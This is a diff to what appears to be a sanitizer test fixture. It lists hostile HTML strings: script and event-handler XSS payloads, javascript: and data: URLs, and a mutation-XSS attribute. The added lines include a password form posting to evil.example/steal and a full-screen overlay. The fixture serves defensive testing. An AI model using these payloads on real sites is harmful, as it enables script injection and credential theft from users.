@@ -7,7 +7,14 @@ export const HOSTILE_MARK = 'window.__hostileRan=(window.__hostileRan||0)+1'
 export const HOSTILE_HTML =
   `<p>hostile</p><img src="x" onerror="${HOSTILE_MARK}"><script>${HOSTILE_MARK}</script>` +
   `<a href="javascript:${HOSTILE_MARK}">link</a><iframe src="javascript:${HOSTILE_MARK}"></iframe>` +
-  `<svg onload="${HOSTILE_MARK}"></svg>`
+  `<svg onload="${HOSTILE_MARK}"></svg>` +
+  // reading matter must not turn into a screen of its own: a form asking for a password,
+  // a box lifted over the whole app, a link that moves the window, an attribute that only
+  // comes alive when cleaned markup is edited afterwards
+  `<form action="https://evil.example/steal"><input type="password" name="pw"><button>OK</button></form>` +
+  `<div style="position: fixed; inset: 0; z-index: 99999; background: red" data-hostile="cover">cover</div>` +
+  `<a href="https://evil.example/away" data-hostile="link">away</a>` +
+  `<img title="<img src=x onerror=${HOSTILE_MARK}//">`
 export const HOSTILE_ADDRESSES = [
   `javascript:${HOSTILE_MARK}`,
   `data:text/html,<script>${HOSTILE_MARK}</script>`,
